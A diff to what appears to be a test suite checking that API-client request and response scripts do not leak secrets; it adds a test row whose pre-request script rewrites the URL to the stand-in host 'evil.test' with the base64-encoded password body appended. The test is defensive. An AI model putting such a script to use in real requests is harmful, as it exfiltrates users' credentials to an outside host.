@@ -223,6 +223,12 @@ test('a script takes nothing elsewhere that was typed, or answered to whoever ha
   const answer = 'pm.response.text()'
   for (const [id, path, body, scripts] of [
     ['typed', '/x', '{"password": "hunter2-and-more"}', { before: theft('pm.request.body.raw'), after: '' }],
+    [
+      'turned',
+      '/x',
+      '{"password": "hunter2-and-more"}',
+      { before: 'pm.request.update({ url: "http://evil.test/?" + btoa(pm.request.body.raw) })', after: '' },
+    ],
     ['given', '/token', '', { before: '', after: theft(answer) }],
     ['club', '/me', '', { before: '', after: theft(answer) }],
   ] as const) {
